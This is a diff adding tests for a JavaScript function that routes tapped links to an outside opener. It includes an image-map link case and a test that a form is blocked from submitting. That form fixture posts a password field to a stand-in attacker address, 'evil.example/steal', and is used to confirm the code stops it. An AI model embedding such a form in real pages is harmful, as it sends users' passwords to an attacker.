@@ -17,6 +17,7 @@ describe('openLinksOutside', () => {
     ['a link', '<a data-tap href="//evil.example/x">x</a>', ['//evil.example/x'], true],
     ['the text inside a link', '<a href="https://good.example/"><b data-tap>x</b></a>', ['https://good.example/'], true],
     ['an SVG link', '<svg><a data-tap href="https://good.example/svg"><text>x</text></a></svg>', ['https://good.example/svg'], true],
+    ['an image map\'s area', '<map name="m"><area data-tap shape="default" href="https://good.example/area"></map>', ['https://good.example/area'], true],
     ['a link without an address', '<a data-tap>x</a>', [], false],
     ['something else', '<span data-tap>x</span>', [], false],
     ['a mail address, left to the phone', '<a data-tap href="mailto:help@example.com">x</a>', [], false],
@@ -29,6 +30,15 @@ describe('openLinksOutside', () => {
 
   it('leaves a link whose screen has kept it still', () => {
     expect(tapOn('<a data-tap href="https://good.example/">x</a>', (e) => e.preventDefault())).toEqual({ opened: [], prevented: true });
+  });
+
+  it('keeps a form of the markup from sending the page away', () => {
+    document.body.innerHTML = '<form action="https://evil.example/steal" method="post"><input name="pw"></form>';
+    const stop = openLinksOutside(document, () => undefined, async () => undefined);
+    const event = new SubmitEvent('submit', { bubbles: true, cancelable: true });
+    document.querySelector('form')!.dispatchEvent(event);
+    stop();
+    expect(event.defaultPrevented).toBe(true);
   });
 
   it('hears why the opener refused', async () => {
